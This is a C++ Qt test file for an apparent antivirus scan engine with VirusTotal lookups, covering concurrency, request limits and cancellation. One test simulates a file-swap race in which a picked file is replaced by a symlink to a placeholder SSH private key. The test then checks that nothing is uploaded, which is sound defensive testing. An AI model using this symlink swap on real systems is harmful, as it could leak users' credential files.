    QVERIFY(lines().contains("⚠️ [ScanEngine] VirusTotal scan failed or timed out"));
    QCOMPARE(updates.load(), 1);
    // No event marks a request that never left the service's thread: a short wait stands for
    // the time one would take to reach the stand-in.
    QTest::qWait(50);
    QCOMPARE(m_server->requests().size(), 0);
}

void TestScanEngine::pickedFileChangedBeforeItsUploadIsNotSent_data()
{
    QTest::addColumn<bool>("link"); // replaced by a link to a secret, else rewritten in place
    QTest::newRow("replaced by a link to a secret") << true;
    QTest::newRow("rewritten in place") << false;
}

// The dashboard's single-file scan of Downloads/invoice.pdf with a key stored: while VirusTotal's
// 404 to its hash is on its way, the file changes. Nothing is sent, no verdict is shown, and the
// report says why.
void TestScanEngine::pickedFileChangedBeforeItsUploadIsNotSent()
{
    QFETCH(bool, link);
    useKey(true);
    const QByteArray secret = "-----BEGIN OPENSSH PRIVATE KEY----- b3BlbnNzaC1rZXktdjE= -----END";
    const QString picked = fixture("Downloads/invoice.pdf", "%PDF-1.7 invoice 2024-117");
    const QString key = fixture(".ssh/id_ed25519", secret);
    bool changed = false;
    m_server->route("GET", reportPath, [&](const LocalHttpServer::Request&) {
        const QByteArray native = QFile::encodeName(picked);
        changed = link ? ::unlink(native.constData()) == 0 && ::symlink(QFile::encodeName(key).constData(), native.constData()) == 0
                       : ::truncate(native.constData(), 0) == 0;
        if (!link) {
            QFile file(picked);
            changed = changed && file.open(QIODevice::WriteOnly) && file.write(secret) == secret.size();
        }
        return Response::json(404, "");
    });
    m_server->route("POST", QStringLiteral("/api/v3/files"), Response::json(200, R"({"data":{"type":"analysis","id":"an-8"}})"));
    m_server->route("GET", QStringLiteral("/api/v3/analyses/an-8"),
                    Response::json(200, R"({"data":{"attributes":{"status":"completed","stats":{"malicious":0,"harmless":70}}}})"));

    QMutex lock;
    QList<ScanResultData> updates;
    std::optional<ScanResultData> ended;
    const ScanResultData local = m_engine->scanFile(
        QUrl::fromLocalFile(picked), VirusTotalUse::LookUpAndUpload,
        [&](const ScanResultData& record) {
            QMutexLocker locker(&lock);
            updates << record;
        },
        [&](const ScanResultData& record) {
            QMutexLocker locker(&lock);
            ended = record;
        });
    QTRY_VERIFY([&] { QMutexLocker locker(&lock); return ended.has_value(); }());
    QVERIFY(changed);
    QMutexLocker locker(&lock);
    QCOMPARE(updates.size(), 1); // the local record alone: no verdict
    QCOMPARE(ended->id, local.id);
    QVERIFY(!ended->virusTotalStatus);
    QString expected = local.resultMessage();
    expected.replace("VirusTotal: Lookup in progress\n",
                     "VirusTotal: File not uploaded: the file changed while it was checked\n");
    QCOMPARE(ended->resultMessage(), expected);
    QCOMPARE(m_server->requests(QStringLiteral("/api/v3/files")).size(), 0);
    QVERIFY(lines().contains("⚠️ [VirusTotal] File not uploaded: the file changed while it was checked"));
}

void TestScanEngine::verdictsReplaceRecordsOnlyWhileTheirFolderIsScanned()
{
#if defined(__SANITIZE_THREAD__)
    QSKIP("A read cut short ends in a bus error that the read leaves by a jump, which ThreadSanitizer's "
          "handling of signals does not survive");
#endif
    useKey(true);
    // The held file holds the whole scan only when the files are scanned one after another,
    // and only when the scan may read all of it.
    m_engine = std::make_unique<ScanEngine>(*m_virusTotal, SparseFile::holdingSize);
    m_engine->setScanWorkers(1);
    // Three files, given their parts by the order the folder lists them in. The scan is held
    // inside the middle one until the first one's verdict has been merged. The last one's
    // look-up is answered only after the scan has returned: the stand-in answers on this
    // thread, which waits for the scan without serving.
    const QString folder = path("three");
    for (const char* name : {"a.dat", "b.dat", "c.dat"})
        writeFile(folder + "/" + name);
    const DirectoryListing listing = listDirectory(folder);
    QCOMPARE(listing.entries.size(), 3);
    const QString first = listing.entries.at(0).name;
    const QString last = listing.entries.at(2).name;
    SparseFile held(folder + "/" + listing.entries.at(1).name);
    QVERIFY(held.isHolding());

    ScanOutcome outcome;
    std::thread scanner([&] { outcome = m_engine->scanDirectory(folder, VirusTotalUse::LookUpOnly); });
    QTRY_VERIFY_WITH_TIMEOUT(lines().filter("VirusTotal results received").size() == 1, 30000);
    // The verdict is merged on the service's thread after its line is printed. A look-up of our
    // own, asked for now, is answered on that thread after the verdict's handler has returned.
    auto answered = std::make_shared<std::atomic<bool>>(false);
    m_virusTotal->checkFileHash(folder + "/" + first, [answered](std::optional<VirusTotalResult>) { *answered = true; });
    QTRY_VERIFY_WITH_TIMEOUT(answered->load(), 30000);
    held.release();
    scanner.join();

    QCOMPARE(outcome.results.size(), 3);
    const ScanResultData merged = outcome.results.at(0);
    QCOMPARE(merged.fileName, first);
    QVERIFY(merged.virusTotalStatus);
    QVERIFY(merged.resultMessage().contains("VirusTotal: 3/70 engines detected threats\nVT Status: Malicious\n"));

    // The last verdict comes after the scan returned: the caller's list stays as it was.
    QTRY_COMPARE_WITH_TIMEOUT(lines().filter("VirusTotal results received").size(), 2, 30000);
    QTRY_VERIFY(m_engine->lastResultMessage().contains("Malicious"));
    const ScanResultData late = outcome.results.at(2);
    QCOMPARE(late.fileName, last);
    QVERIFY(!late.virusTotalStatus);
    QVERIFY(late.resultMessage().contains("VirusTotal: Lookup in progress\n"));
}

void TestScanEngine::overlappingScansEachGetTheirOwnFigures()
{
    useKey(true);
    const char* folders[] = {"Downloads", "Documents", "Desktop"};
    for (const char* folder : folders)
        for (int i = 0; i < 30; ++i)
            writeFile(home() + "/" + folder + QStringLiteral("/%1-%2.txt").arg(i % 3 == 0 ? "virus" : "notes").arg(i));
    fixture("worm.txt");
    fixture("holiday.png");

    constexpr int fullScans = 2;
    constexpr int fileScanners = 4;
    std::latch start(fullScans + fileScanners);
    std::atomic<int> running = fullScans + fileScanners;
    std::atomic<int> merges = 0;
    QList<ScanOutcome> outcomes(fullScans);
    QStringList failures;
    QMutex failuresLock;
    const auto fail = [&](const QString& why) {
        QMutexLocker lock(&failuresLock);
        failures << why;
    };
    std::vector<std::thread> threads;
    for (int i = 0; i < fullScans; ++i)
        threads.emplace_back([&, i] {
            start.arrive_and_wait();
            outcomes[i] = m_engine->fullSystemScan(VirusTotalUse::LookUpOnly);
            --running;
        });
    for (int i = 0; i < fileScanners; ++i)
        threads.emplace_back([&, i] {
            const bool infected = i % 2 == 0;
            const QUrl file = QUrl::fromLocalFile(path(infected ? "worm.txt" : "holiday.png"));
            start.arrive_and_wait();
            for (int round = 0; round < 20; ++round) {
                const ScanResultData record = m_engine->scanFile(file, VirusTotalUse::LookUpAndUpload, [&](const ScanResultData& update) {
                    if (update.virusTotalStatus)
                        ++merges;
                });
                if (record.threatCount != (infected ? 1 : 0) || !record.resultMessage().startsWith("File: " + file.fileName())
                    || !record.resultMessage().contains(infected ? "  • WORM\n" : "✅ No threats detected"))
                    fail(record.resultMessage());
            }
            --running;
        });
    QTRY_VERIFY_WITH_TIMEOUT(running.load() == 0, 240000);
    for (std::thread& thread : threads)
        thread.join();
    QVERIFY2(failures.isEmpty(), qPrintable(failures.join("\n---\n")));

    for (const ScanOutcome& outcome : outcomes) {
        QCOMPARE(outcome.results.size(), 90);
        QCOMPARE(outcome.filesScanned, 90);
        QCOMPARE(outcome.threatsFound, 30);
        QVERIFY(outcome.resultMessage.contains("Total Files Scanned: 90\nTotal Threats Found: 30\n"));
        QVERIFY(outcome.resultMessage.contains("VirusTotal: Enabled\n"));
    }
    QVERIFY(!m_engine->isScanning());
    QTRY_COMPARE_WITH_TIMEOUT(merges.load(), fileScanners * 20, 120000);
}

void TestScanEngine::scanOfManyFilesWaitsForItsLookUps_data()
{
    QTest::addColumn<bool>("cancelled"); // the scan is stopped while it waits, else answers come
    QTest::newRow("answers come") << false;
    QTest::newRow("cancelled while waiting") << true;
}

void TestScanEngine::scanOfManyFilesWaitsForItsLookUps()
{
    QFETCH(bool, cancelled);
    useKey(true);
    constexpr int room = VirusTotalService::pendingLookUpLimit;
    constexpr int files = room + 20;
    // Each file holds its number, and VirusTotal's report on it counts that many engines.
    const QString folder = path("many");
    QHash<QString, int> numberOfHash;
    for (int number = 0; number < files; ++number) {
        const QByteArray content = QByteArray::number(number);
        writeFile(folder + QStringLiteral("/file-%1.dat").arg(number), content);
        numberOfHash.insert(QString::fromLatin1(QCryptographicHash::hash(content, QCryptographicHash::Sha256).toHex()),
                            number);
    }
    HeldAnswers answers;
    m_server->route("GET", reportPath, [&](const LocalHttpServer::Request& request) {
        const int number = numberOfHash.value(request.path.section(QLatin1Char('/'), -1), -1);
        const QByteArray stats = R"({"malicious":)" + QByteArray::number(number) + R"(,"harmless":1})";
        return answers.hold(Response::json(200, R"({"data":{"attributes":{"last_analysis_stats":)" + stats + "}}}"));
    });

    ScanControl control;
    std::atomic<bool> finished = false;
    ScanOutcome outcome;
    std::thread scanner([&] {
        outcome = m_engine->scanDirectory(folder, VirusTotalUse::LookUpOnly, control);
        finished = true;
    });
    // The stand-in answers on this thread: the scan is joined only once it has ended.
    const auto joined = qScopeGuard([&] {
        control.cancellation.cancel();
        answers.releaseAll();
        QTRY_VERIFY_WITH_TIMEOUT(finished.load(), 60000);
        scanner.join();
    });
    QTRY_COMPARE(answers.held(), VirusTotalService::requestsInFlightLimit);
    // No event marks a scan that stays blocked: a short wait stands for the time it would take.
    QTest::qWait(100);
    QVERIFY(!finished.load());
    const qsizetype scannedWhileWaiting = lines().filter("  ✓ Scanned: ").size();
    QVERIFY2(scannedWhileWaiting <= room, qPrintable(QString::number(scannedWhileWaiting)));
    QCOMPARE(answers.held(), VirusTotalService::requestsInFlightLimit);

    if (cancelled) {
        control.cancellation.cancel();
        QTRY_VERIFY(finished.load());
        QVERIFY(outcome.cancelled);
        QVERIFY(outcome.filesScanned <= room);
        return;
    }
    answers.releaseAll();
    QTRY_VERIFY_WITH_TIMEOUT(finished.load(), 60000);
    QTRY_COMPARE_WITH_TIMEOUT(lines().filter("✅ [ScanEngine] VirusTotal results received: ").size(), files, 60000);
    QCOMPARE(lines().filter("VirusTotal scan failed").size(), 0);
    QCOMPARE(answers.most, VirusTotalService::requestsInFlightLimit);

    // The records come in the folder's order, each with the verdict on its own file once it came.
    QCOMPARE(outcome.filesScanned, files);
    const DirectoryListing listing = listDirectory(folder);
    QCOMPARE(outcome.results.size(), listing.entries.size());
    qsizetype merged = 0;
    for (qsizetype i = 0; i < outcome.results.size(); ++i) {
        const ScanResultData& record = outcome.results.at(i);
        QCOMPARE(record.fileName, listing.entries.at(i).name);
        if (!record.virusTotalDetections())
            continue;
        ++merged;
        QCOMPARE(*record.virusTotalDetections(), record.fileName.section('-', 1).section('.', 0, 0).toLongLong());
    }
    QVERIFY(merged > 0);
}

VENDRAKE_TEST_MAIN_CORE(TestScanEngine)
#include "tst_scanengine.moc"
